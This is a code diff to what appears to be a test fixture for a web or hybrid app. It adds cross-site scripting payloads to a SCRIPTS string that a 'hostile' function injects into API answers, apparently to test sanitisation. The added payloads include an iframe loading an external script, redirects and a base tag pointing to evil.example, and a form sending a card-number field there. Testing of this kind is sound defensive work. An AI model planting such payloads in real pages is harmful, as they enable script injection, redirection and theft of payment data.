@@ -25,7 +25,12 @@ const PICTURES = words('image thumbnail banner logo');
 
 const ATTACK = `"'><i class="injected"></i><img src="data:," onerror="window.attacked=true">`;
 const SCRIPTS = `<b class="by-contract">!</b><img src="data:," onerror="window.attacked=true"><script>window.attacked=true</script>
-  <iframe title="a" srcdoc="<script src='data:,parent.attacked=true'></script>"></iframe>`;
+  <iframe srcdoc="<script src='https://api.zenvaro.example/upload/x.js'></script>"></iframe>
+  <iframe src="/_capacitor_file_/a.svg"></iframe><object data="/a.svg"></object><embed src="/a.svg">
+  <base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">
+  <link rel="stylesheet" href="https://evil.example/a.css"><style>#page { display: none }</style>
+  <form action="https://evil.example/"><input name="cartao_numero"></form><svg onload="window.attacked=true"></svg>
+  <map name="m"><area href="/a.svg"></map><a href="javascript:attacked=true" data-navigate="/entrar">!</a>`;
 
 /** Every text holds markup and quotes; the fields that are markup by contract hold scripts. */
 export function hostile(answer: unknown, path: string): unknown {
